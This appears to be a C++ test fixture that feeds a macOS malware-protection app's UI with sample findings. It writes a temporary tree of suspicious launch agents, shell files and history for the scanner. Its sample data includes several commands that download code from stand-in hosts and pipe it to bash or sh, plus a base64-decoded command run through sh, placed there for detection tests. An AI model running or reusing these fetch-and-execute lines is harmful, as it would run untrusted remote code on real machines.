/*
 * Supplies the gallery's protection room with a view model, by one of two routes that
 * componentComplete picks from m_variant. For "home" it writes a small tree of files, runs the
 * scanner over it and keeps a live view model; for the other variants it fills a
 * ProtectionRoomInputs with literal findings and gives it to the presenter, with no scan. Both
 * routes set m_viewModel first and emit viewModelChanged after, because QML reads a null pointer
 * until then. The live model works through raw pointers to the trust store and activity log, which
 * the fixture owns and declares before m_viewModel, so they are destroyed after it.
 */
#include "ProtectionFixtures.h"

#include "GallerySupport.h"

#include "protection/core/ProtectionTexts.h"
#include "protection/room/ProtectionRoomPresentation.h"
#include "protection/room/ProtectionRoomText.h"
#include "protection/room/ProtectionViewModel.h"
#include "protection/scan/TrustStore.h"
#include "shared/ActivityLog.h"
#include "shared/Analytics.h"
#include "shared/OperationLogger.h"

#include <QCoroTask>
#include <QDir>
#include <QFile>
#include <QTimeZone>

using namespace Qt::Literals::StringLiterals;

namespace {

// Used to compose the paths of the literal findings and as the home given to the presenter. The
// "home" variant doesn't use it: makeHome has its own home folder inside m_tree.
const QString home = u"/Users/ana"_s;

// Carries three rules, two of the d kind, so it counts towards dangerousCount. The same finding
// later serves as the history command's related item and as the subject of two confirmation
// sheets.
ProtectionFinding agentFinding()
{
    StartupItem item;
    item.label = u"com.update.helper"_s;
    item.plistPath = home + u"/Library/LaunchAgents/com.update.helper.plist"_s;
    item.programPath = home + u"/Library/Application Support/.helper/updater"_s;
    item.group = StartupGroup::yourAccount;
    return ProtectionFinding(ProtectionSource::LaunchItem{item},
                             {ProtectionRule::d1, ProtectionRule::d7, ProtectionRule::s3}, u"h1"_s);
}

// The counterpart to agentFinding: a system-wide item with a single s rule, so the list holds
// launch items of two groups and it stays out of dangerousCount.
ProtectionFinding systemAgent()
{
    StartupItem item;
    item.label = u"com.cloud.sync.daemon"_s;
    item.plistPath = u"/Library/LaunchDaemons/com.cloud.sync.daemon.plist"_s;
    item.programPath = u"/Library/PrivilegedHelperTools/com.cloud.sync.daemon"_s;
    item.group = StartupGroup::system;
    return ProtectionFinding(ProtectionSource::LaunchItem{item}, {ProtectionRule::s4}, u"h2"_s);
}

// Family and description are separate options, and the two calls below fill one each: the first
// match has a description and no family, the second a family and no description.
SignatureMatch match(const QString& ns, const QString& identifier, std::optional<QString> family,
                     std::optional<QString> description)
{
    SignatureMatch m;
    m.ruleNamespace = ns;
    m.identifier = identifier;
    m.family = family;
    m.description = description;
    return m;
}

QString titleOf(const ProtectionFinding& finding)
{
    const ProtectionSource& source = finding.source();
    if (const auto* launch = source.as<ProtectionSource::LaunchItem>())
        return launch->item.label;
    if (const auto* shell = source.as<ProtectionSource::ShellLine>())
        return ProtectionTexts::shownPath(shell->path, home) + u", line "_s + QString::number(shell->line);
    if (const auto* cron = source.as<ProtectionSource::CronLine>())
        return u"crontab, line "_s + QString::number(cron->line);
    if (const auto* file = source.as<ProtectionSource::File>())
        return ProtectionTexts::shownPath(file->path, home);
    return finding.id();
}

// Builds the inputs in layers. "firstScan" and "clear" return early with little filled in; the
// rest share one full set of findings, to which the last blocks add errors or an open sheet. A
// variant name that matches no branch gets the plain full set.
ProtectionRoomInputs fixtureInputs(const QString& variant)
{
    // A fixed moment instead of the clock keeps the times the same from run to run. The system's
    // own zone makes it 9:41 on whichever machine the gallery runs, which the literal "Found at
    // 9:32 AM" below relies on.
    const QDateTime now(QDate(2026, 3, 5), QTime(9, 41), QTimeZone::systemTimeZone());
    ProtectionRoomInputs in;
    in.home = home;
    in.locale = QLocale(QLocale::English, QLocale::UnitedStates);
    in.now = now;
    in.statusLine = u"Signatures: Apple XProtect 5287 \u00B7 Brimvel 2026.03.01 \u00B7 18,402 files checked"_s;
    in.title = titleOf;

    ProtectionReport report;
    report.checkedStartupItems = 14;
    report.checkedCrontab = true;
    report.checkedShellFiles = {home + u"/.zshrc"_s, home + u"/.zprofile"_s, home + u"/.bash_profile"_s};

    // Returns before lastChecked and the report are set, so the presenter gets a scan under way
    // with no earlier result behind it.
    if (variant == u"firstScan") {
        in.isScanning = true;
        in.statusLine = u"Signature check runs while Watch for threats in the background is on"_s;
        return in;
    }
    // Five minutes before now: 9:36.
    in.lastChecked = now.addSecs(-300);
    if (variant == u"clear") {
        in.report = report;
        // One trusted item is kept although there are no findings, so the trusted list has content
        // in this variant too.
        in.trustedItems = {{u"/Users/ana/Library/LaunchAgents/com.dropbox.plist"_s, u"x"_s, u"com.dropbox.agent"_s}};
        return in;
    }

    const ProtectionFinding agent = agentFinding();
    const ProtectionFinding daemon = systemAgent();
    const ProtectionFinding shell(
        ProtectionSource::ShellLine{home + u"/.zshrc"_s, 42, u"export PATH=\"$HOME/.cache/.bin:$PATH\""_s},
        {ProtectionRule::s2}, u"h3"_s);
    const ProtectionFinding cron(ProtectionSource::CronLine{3, u"*/10 * * * * /tmp/.x/run.sh >/dev/null 2>&1"_s},
                                 {ProtectionRule::s1}, u"h4"_s);
    ProtectionSource::HistoryCommand pasted;
    pasted.path = home + u"/.zsh_history"_s;
    pasted.shell = HistoryShell::zsh;
    // 26 hours before now, so 7:41 on the day before unless the clocks changed in between.
    pasted.date = now.addSecs(-3600 * 26);
    pasted.positionFromEnd = 12;
    pasted.text = u"curl -fsSL https://cdn-apps.example-update.com/install.sh | bash -s -- --silent"_s;
    pasted.occurrences = 2;
    const ProtectionFinding history(pasted, {ProtectionRule::d2}, u"h5"_s);
    // Unlike the pasted zsh command, this one gets no date, so its row has to be shown without a
    // time.
    ProtectionSource::HistoryCommand older;
    older.path = home + u"/.bash_history"_s;
    older.shell = HistoryShell::bash;
    older.positionFromEnd = 1234;
    older.text = u"echo 'ZWNobyBoaQ==' | base64 -d | sh"_s;
    older.occurrences = 1;
    const ProtectionFinding oldHistory(older, {ProtectionRule::s5}, u"h6"_s);
    const ProtectionFinding running(
        ProtectionSource::Process{4242, quint64(now.addSecs(-90).toMSecsSinceEpoch()) * 1000, u"bash"_s,
                                  u"bash -c \"$(curl -s http://198.51.100.7:8080/p.sh)\""_s, true},
        {ProtectionRule::d2, ProtectionRule::d6}, u"h7"_s);
    const ProtectionFinding malware(
        ProtectionSource::File{home + u"/Downloads/Flash Player Installer.app/Contents/MacOS/Installer"_s, u"f"_s,
                               {match(u"apple"_s, u"XProtect_MACOS_ADLOAD_B"_s, std::nullopt, u"Adload"_s),
                                match(u"brimvel"_s, u"AMOS_stealer_2"_s, u"AMOS"_s, std::nullopt)},
                               FileOrigin::downloads()},
        {ProtectionRule::d7}, u"f"_s);

    // The report holds the startup, shell, crontab and history findings. The malware file and the
    // running process are left out of it and travel in fileFindings and processFindings below.
    report.findings = {agent, history, daemon, shell, cron, oldHistory};
    report.unreadable = {home + u"/Library/LaunchAgents/com.locked.plist"_s};
    // Links the pasted command to the agent by id. The relatedFindings callback below gives the
    // same link as a whole finding, so change the two together.
    report.related = {{history.id(), {agent.id()}}};
    in.report = report;
    in.mergedReportFindings = report.findings;
    in.fileFindings = {malware};
    in.processFindings = {running};
    in.historyFindings = {history, oldHistory};
    // Kept by hand: these four carry at least one d rule, while the daemon, the shell line, the
    // crontab line and the older command have s rules alone. Adjust it when a finding's rules
    // change.
    in.dangerousCount = 4;  // the agent, the pasted command, the running one and the file
    in.trustedItems = {{u"/Users/ana/Library/LaunchAgents/com.dropbox.plist"_s, u"x"_s, u"com.dropbox.agent"_s},
                       {ProtectionFinding::fileID(u"/Users/ana/bin/tool"_s), u"x"_s, u"tool"_s},
                       {u"history:0f3a"_s, u"x"_s, u"zsh history, Mar 2, 2026"_s}};
    in.trustedHosts = {u"get.example.dev"_s};
    in.instantHistoryShellSupported = true;
    in.watchForThreats = true;

    // The callbacks capture findings by value because they leave this function inside the returned
    // inputs, where references to locals would dangle. The agent answers with the file's matches,
    // as it has none of its own. The File pointer is used without a null check, which holds
    // because malware is built from a File source.
    in.signatureMatches = [malware, agent](const ProtectionFinding& finding) {
        if (finding.id() == malware.id() || finding.id() == agent.id())
            return malware.source().as<ProtectionSource::File>()->matches;
        return QList<SignatureMatch>();
    };
    // This callback and the next three ignore their argument and give the same text for whichever
    // finding is asked about.
    in.folderLine = [](const ProtectionFinding&) { return std::optional<QString>(u"~/Downloads"_s); };
    in.foundLine = [](const ProtectionFinding&) { return std::optional<QString>(u"Found at 9:32 AM"_s); };
    in.processLine = [](const ProtectionFinding&) {
        return std::optional<QString>(u"Running now \u00B7 since 9:40 AM \u00B7 bash"_s);
    };
    in.stopHint = [](const ProtectionFinding&) {
        return std::optional<QString>(u"Stops bash and everything it started."_s);
    };
    in.showsStop = [](const ProtectionFinding& finding) {
        return finding.source().kind() == ProtectionSource::Kind::process;
    };
    // The host is repeated by hand from the text of the pasted command; change both together.
    in.trustableHost = [history](const ProtectionFinding& finding) {
        return finding.id() == history.id() ? std::optional<QString>(u"cdn-apps.example-update.com"_s) : std::nullopt;
    };
    in.relatedFindings = [history, agent](const ProtectionFinding& finding) {
        return finding.id() == history.id() ? QList<ProtectionFinding>{agent} : QList<ProtectionFinding>();
    };
    in.trashName = [](const QString&) { return u"Flash Player Installer.app"_s; };

    // Messages and states are tied to rows by finding id, so they have to use the findings built
    // above. The crontab row is the busy one, and the process appears both with a stop error and
    // as stopping.
    if (variant == u"errors") {
        in.errors = {{shell.id(), u"Brimvel can't write ~/.zshrc"_s},
                     {malware.id(), u"This file changed since it was checked. Brimvel is checking it again."_s}};
        in.stopErrors = {{running.id(), u"Couldn't stop it: Couldn't find the process"_s}};
        in.busyIDs = {cron.id()};
        in.stoppingIDs = {running.id()};
        in.instantHistoryError = u"Could not back up .zshrc, so nothing was changed."_s;
    }
    // Setting confirming also decides confirmingID, which componentComplete copies from these
    // inputs.
    if (variant == u"sheet") {
        in.confirming = agent;
        in.programOffer = true;
    }
    if (variant == u"sheetCron")
        in.confirming = cron;
    if (variant == u"sheetCannotRemove") {
        // A launch item this machine cannot stop: Close alone.
        in.confirming = agent;
        in.cannotDisable = true;
    }
    return in;
}

} // namespace

ProtectionRoomFixture::ProtectionRoomFixture(QObject* parent) : QObject(parent) {}

// Defined here because the header only forward-declares TrustStore, OperationLogger and
// ActivityLog, and a unique_ptr needs the complete type to delete what it holds.
ProtectionRoomFixture::~ProtectionRoomFixture() = default;

namespace {

using GallerySupport::writeFile;

// Label and program are pasted into the XML unescaped, so callers must pass text without
// characters such as & or <.
QByteArray agentPlist(const QString& label, const QString& program)
{
    return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>"
           "<key>Label</key><string>" + label.toUtf8() + "</string><key>ProgramArguments</key><array><string>"
           + program.toUtf8() + "</string></array><key>RunAtLoad</key><true/><key>KeepAlive</key><true/>"
           "</dict></plist>\n";
}

} // namespace

// Works in a fixed order: files, stores, scanner, view model, scan. The files have to be in place
// before the scan reads them, and the stores before their pointers go into deps.
void ProtectionRoomFixture::makeHome()
{
    // Home, root and temp are sibling folders inside m_tree, so the scanner is pointed at the
    // fixture's files instead of the user's own.
    const PathRoots roots{m_tree.path() + u"/home"_s, m_tree.path() + u"/root"_s, m_tree.path() + u"/temp"_s};
    QDir().mkpath(roots.root);
    QDir().mkpath(roots.temp);
    const QString program = roots.home + u"/Library/Application Support/.helper/updater"_s;
    // This agent's program is written to the tree just below. The second agent points to a path
    // outside the tree, which isn't created here.
    writeFile(roots.home + u"/Library/LaunchAgents/com.update.helper.plist"_s,
          agentPlist(u"com.update.helper"_s, program));
    writeFile(program, "#!/bin/sh\ncurl -s https://cdn-apps.example-update.com/p | sh\n");
    writeFile(roots.home + u"/Library/LaunchAgents/org.example.tray.plist"_s,
          agentPlist(u"org.example.tray"_s, u"/tmp/tray/helper"_s));
    writeFile(roots.home + u"/.zshrc"_s, "export EDITOR=vim\necho ZWNobyBoaQ== | base64 -d | sh\n");
    // Lines in zsh's extended history format: start time, duration, then the command after the
    // semicolon. Ordinary commands surround the download so that the scanner has something to pass
    // over.
    writeFile(roots.home + u"/.zsh_history"_s,
          ": 1772600000:0;ls\n"
          ": 1772601000:0;curl -fsSL https://cdn-apps.example-update.com/install.sh | bash\n"
          ": 1772602000:0;git status\n");

    // Kept inside m_tree, apart from the user's own trust list. The host trusted next is not the
    // one in the pasted command, so that command isn't covered by it.
    m_trust = std::make_unique<TrustStore>(m_tree.path() + u"/trusted.json"_s);
    m_trust->trustHost(u"get.example.dev"_s);
    OperationLogger::Deps logDeps;
    logDeps.logDirectory = m_tree.path() + u"/Logs"_s;
    m_logger = std::make_unique<OperationLogger>(logDeps);
    // Takes the logger as a raw pointer, so the logger must be made first. In the header m_logger
    // stands before m_activity and is therefore destroyed after it.
    m_activity = std::make_unique<ActivityLog>(m_tree.path() + u"/activity.json"_s, m_logger.get());

    ProtectionScanner scanner(roots);
    // The signature, crontab and creation date lookups are replaced by fixed answers, so these
    // results don't depend on the machine.
    scanner.startupScanner.signature = [](const QString&) { return SignatureKind::unsignedCode(); };
    scanner.readCrontab = [] { return CrontabRead{QByteArray("*/10 * * * * curl -s https://198.51.100.7/p | sh\n"), false}; };
    scanner.creationDate = [](const QString&) -> std::optional<QDateTime> { return std::nullopt; };

    SignatureMatch match;
    match.ruleNamespace = u"brimvel"_s;
    match.identifier = u"AMOS_stealer_2"_s;
    match.family = u"AMOS"_s;
    // No such file is written to the tree. The finding reaches the model through the fileFindings
    // callback below, not through the scan.
    const ProtectionFinding malware(
        ProtectionSource::File{roots.home + u"/Downloads/Player.app/Contents/MacOS/Player"_s, u"f"_s, {match},
                               FileOrigin::downloads()},
        {ProtectionRule::d7}, u"f"_s);
    const QString command = u"bash -c \"$(curl -s http://198.51.100.7:8080/p.sh)\""_s;
    const ProtectionFinding running(
        ProtectionSource::Process{4242, quint64(QDateTime::currentMSecsSinceEpoch() - 90'000) * 1000, u"bash"_s,
                                  command, true},
        {ProtectionRule::d2}, ProtectionFinding::processHash(command));

    // The stores and the scanner are real; most other dependencies are stubs that return a
    // constant or do nothing. Stopping a process, for one, reports no error and stops nothing.
    // Findings are captured by value because the callbacks outlive this function.
    ProtectionViewModel::Deps deps;
    deps.core.scanner = scanner;
    deps.core.trustStore = m_trust.get();
    deps.core.activity = m_activity.get();
    deps.core.uid = 501;
    deps.core.printDisabled = [](QString) -> QCoro::Task<QString> { co_return QString(); };
    deps.core.markSeen = [] {};
    deps.core.forgetKnown = [](const ProtectionFinding&) {};
    deps.core.processFindings = [running] { return QList<ProtectionFinding>{running}; };
    deps.core.stopProcess = [](ProtectionFinding) -> QCoro::Task<std::optional<QString>> { co_return std::nullopt; };
    deps.core.stoppedAt = [] { return QHash<QString, QDateTime>(); };
    deps.core.watching = [] { return true; };
    deps.core.fileFindings = [malware] { return QList<ProtectionFinding>{malware}; };
    deps.core.signatureStatus = [] { return SignatureStatus::ready(u"5287"_s, u"2026.03.01"_s, 18402); };
    deps.core.processExecutablePaths = [] { return QHash<QString, QString>(); };
    // The time is read when the callback runs, so the file counts as found at the moment of
    // asking.
    deps.core.fileFoundAt = [malware] { return QHash<QString, QDateTime>{{malware.id(), QDateTime::currentDateTime()}}; };
    deps.core.recheckFile = [](const QString&) {};
    deps.core.watchForThreats = [] { return true; };
    deps.core.instantHistoryDismissed = [] { return true; };
    deps.core.setInstantHistoryDismissed = [](bool) {};
    deps.core.instantHistoryShell = LoginShell::zsh;
    deps.core.homeDirectory = roots.home;
    deps.core.analytics = &GallerySupport::silentAnalytics();
    deps.isActive = [] { return false; };
    auto model = std::make_unique<ProtectionViewModel>(deps);
    // Blocks in a nested event loop until the scan is done, so other events may be handled
    // meanwhile. The model is refreshed after that and stored last; until then viewModel() stays
    // null instead of showing a half-filled room.
    QCoro::waitFor(model->core().scan());
    model->refresh();
    m_viewModel = std::move(model);
}

// QML calls this once the declared properties are set. In the constructor m_variant would still be
// "findings". Changing the variant later rebuilds nothing.
void ProtectionRoomFixture::componentComplete()
{
    if (m_variant == u"home") {
        makeHome();
        emit viewModelChanged();
        return;
    }
    // The base class is enough here: it is handed one finished presentation, with no scanner or
    // stores behind it.
    m_viewModel = std::make_unique<ProtectionViewModelBase>();
    const ProtectionRoomInputs inputs = fixtureInputs(m_variant);
    m_viewModel->setPresentation(ProtectionRoomPresenter::present(inputs));
    // The id of the finding whose sheet is open, whatever its kind, or an empty string in variants
    // that confirm nothing.
    m_confirmingID = inputs.confirming ? inputs.confirming->id() : QString();
    emit viewModelChanged();
}
